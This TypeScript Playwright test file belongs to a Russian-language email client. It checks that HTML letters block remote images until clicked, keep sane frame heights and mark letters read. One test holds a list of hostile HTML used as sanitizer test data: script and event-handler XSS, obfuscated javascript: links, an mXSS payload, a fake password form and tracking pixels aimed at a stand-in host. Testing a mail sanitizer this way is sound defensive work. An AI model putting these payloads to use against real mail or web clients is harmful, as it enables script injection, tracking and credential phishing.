import type { Page } from "playwright-core";
import { expect, test } from "vitest";
import { field } from "./chatPage.ts";
import { openJourneyWorld } from "./journeyWorld.ts";

const world = await openJourneyWorld();

const PIXEL = Buffer.from("R0lGODlhAQABAIAAAP8AAAAAACwAAAAAAQABAAACAkQBADs=", "base64");

const receive = (text: string) =>
  world.service.control("POST", "/bridges/mail/mail-1", { do: "message", format: "HTML", text });

const mailbox = () => `/bridges/${world.place("mail").id}/letter-1`;

/** `asked` gathers what the letters have asked of their hosts. */
async function openMailbox() {
  const page = await world.open(mailbox(), { user: "owner" });
  const asked: string[] = [];
  await page.context().route(/\/\/[\w.]*stranger\.example/, (route) => {
    asked.push(route.request().url());
    return route.fulfill({ body: PIXEL, contentType: "image/gif" });
  });
  await field(page).waitFor();
  return { page, asked };
}

const frames = (page: Page) => page.locator('iframe[title^="Письмо"]');
const lastLetter = (page: Page) => frames(page).last().contentFrame();

test("a newsletter shows its pictures after a click", async () => {
  const { page, asked } = await openMailbox();
  await receive(
    `<style>@import "https://a.stranger.example/font.css"; p { background: url(//a.stranger.example/top.gif) }</style>
     <p>Новая коллекция</p><img src="//a.stranger.example/tea.gif" width="300" height="200" alt="Чай">`,
  );
  const picture = lastLetter(page).getByAltText("Чай");
  await picture.waitFor();
  expect(await picture.boundingBox()).toMatchObject({ width: 300, height: 200 });
  expect(asked).toEqual([]);

  const button = page.getByRole("button", { name: "Показать изображения" });
  await button.click();
  const addresses = ["tea", "top"].map((name) => `https://a.stranger.example/${name}.gif`);
  await expect.poll(() => asked.toSorted()).toEqual(addresses);
  await button.waitFor({ state: "detached" });
  await page.reload();
  await button.waitFor();
  expect(asked).toHaveLength(2);
});

const AT_STRANGERS = "https://a.stranger.example";
const ATTACK = "parent.document.title='Взломано'";
const ATTACKS = `
  <base href="${AT_STRANGERS}"><meta http-equiv="refresh" content="0;url=${AT_STRANGERS}/away">
  <link rel="stylesheet" href="${AT_STRANGERS}/a.css"><link rel="dns-prefetch" href="${AT_STRANGERS}">
  <style>@import url(${AT_STRANGERS}/b.css); @font-face { font-family: f; src: url(${AT_STRANGERS}/f.woff) }
    p { font-family: f; background: u\\72l(${AT_STRANGERS}/c.gif) } <\\/style><script>${ATTACK}</script></style>
  <script>${ATTACK}</script><img src="x" ONERROR="${ATTACK}"><svg onload="${ATTACK}"></svg>
  <img name="body" src="data:image/gif;base64,${PIXEL.toString("base64")}">
  <img src="${AT_STRANGERS}/pixel.gif" width="1" height="1"><img srcset="${AT_STRANGERS}/d.gif 1x">
  <picture><source srcset="${AT_STRANGERS}/e.gif"><img src="ht&#9;tps://a.stranger.example/g.gif"></picture>
  <iframe src="${AT_STRANGERS}/frame"></iframe><object data="${AT_STRANGERS}/object"></object>
  <video src="${AT_STRANGERS}/video" poster="${AT_STRANGERS}/poster" autoplay></video>
  <table background="${AT_STRANGERS}/i.gif"><tr><td>Таблица</td></tr></table>
  <form action="${AT_STRANGERS}/form"><input name="password" autofocus><button>Войти</button></form>
  <p><a href="java&#10;script:${ATTACK}" target="_top">Выиграли</a></p>
  <p><a href="${AT_STRANGERS}/bank" target="_top" rel="opener">https://bank.example</a></p>
  <p><a href="#end">К концу</a></p><div style="height: 3000px"></div><p id="end">Конец</p>
  <math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=${AT_STRANGERS}/h.gif&gt;"></math>`;

test("hostile letters run nothing, ask nobody, lead nowhere unasked and keep their height", async () => {
  const { page, asked } = await openMailbox();
  await receive(ATTACKS);
  const letter = lastLetter(page);
  await letter.getByText("Выиграли").click();
  expect(await letter.locator("form, input, button, iframe, object, video, script").count()).toBe(0);
  await letter.getByRole("link", { name: "К концу" }).click();
  await expect.poll(async () => (await letter.getByText("Конец").boundingBox())?.y).toBeLessThan(900);
  expect(page.context().pages()).toHaveLength(1);
  expect(await page.title()).not.toContain("Взломано");
  expect(asked).toEqual([]);

  const link = letter.getByRole("link", { name: "bank.example" });
  expect(await link.getAttribute("title")).toBe(`${AT_STRANGERS}/bank`);
  const opened = page.context().waitForEvent("page");
  await link.click();
  const bank = await opened;
  await bank.waitForURL(`${AT_STRANGERS}/bank`);
  expect(await bank.evaluate(() => [location.href, opener, document.referrer])).toEqual([
    `${AT_STRANGERS}/bank`,
    null,
    "",
  ]);
  await page.bringToFront();

  // Whoever goes on typing after a click into a letter writes an answer.
  await letter.getByText("Таблица").dblclick();
  await page.keyboard.press("ControlOrMeta+C");
  await page.keyboard.press("ControlOrMeta+V");
  await letter.getByText("Конец").click();
  await page.keyboard.type("? No, thanks");
  expect(await field(page).inputValue()).toBe("Таблица? No, thanks");

  // Whoever stands at the end goes on with it.
  await page.mouse.wheel(0, 5000);
  for (const [letter, tallest] of [
    ['<div style="min-height: 100vh; padding: 9px">', 900],
    ["<style>html, body { height: 110% !important } div { height: 101\\76h }</style><div>", 950],
    ['<div style="position: absolute; top: 100%; height: 50px">', 200],
    ["<style>@media (max-height: 300px) { div { height: 600px } }</style><div>", 700],
    ["<style>@keyframes a { to { height: 900px } } div { animation: a 1s infinite }</style><div>", 100],
    ['<div style="height: 99999999px">', 20_000],
  ] as const) {
    await receive(`${letter}До ${tallest}</div>`);
    await lastLetter(page).getByText(`До ${tallest}`).waitFor();
    await page.waitForTimeout(300);
    const heights = new Set<number>();
    for (let look = 0; look < 3; look += 1) {
      heights.add((await frames(page).last().boundingBox())?.height ?? 0);
      await page.waitForTimeout(50);
    }
    expect([letter, [...heights]]).toEqual([letter, [expect.any(Number)]]);
    expect(Math.max(...heights)).toBeLessThanOrEqual(tallest);
  }
});

test("whoever reads on in a letter stays there, although the service tells later what is unread", async () => {
  const page = await world.open("/favicon.ico", { user: "owner" });
  let tell = () => {};
  const hasReadOn = new Promise<void>((resolve) => {
    tell = resolve;
  });
  await page.route("**/client-api/", (route) => hasReadOn.then(() => route.continue()));
  await page.goto(world.url + mailbox());
  await field(page).waitFor();
  await receive('<a href="#end">К концу</a><div style="height: 3000px"></div><p id="end">Конец</p>');
  await lastLetter(page).getByRole("link").click();
  const end = lastLetter(page).getByText("Конец");
  await expect.poll(async () => (await end.boundingBox())?.y).toBeLessThan(900);
  const isTold = page.waitForResponse("**/client-api/");
  tell();
  await isTold;
  await page.waitForTimeout(1000);
  expect((await end.boundingBox())?.y).toBeLessThan(900);
});

test("whoever moves the mouse over a letter is there, and reads the next one too", async () => {
  const page = await world.open("/favicon.ico", { user: "owner" });
  await page.clock.install();
  await page.goto(world.url + mailbox());
  await field(page).waitFor();
  await receive('<div style="height: 500px">Долго</div>');
  await lastLetter(page).getByText("Долго").waitFor();
  await frames(page).last().hover();
  await page.mouse.wheel(0, 5000);
  await page.getByRole("button", { name: /^(Прокрутить|Перемотать) к/ }).waitFor({ state: "detached" });
  for (let minute = 0; minute < 3; minute += 1) {
    await page.clock.fastForward(61_000);
    await page.mouse.move(900, 400 + minute);
  }
  const isRead = page.waitForRequest("**/letter-1/read");
  await receive("Коротко");
  await isRead;
});
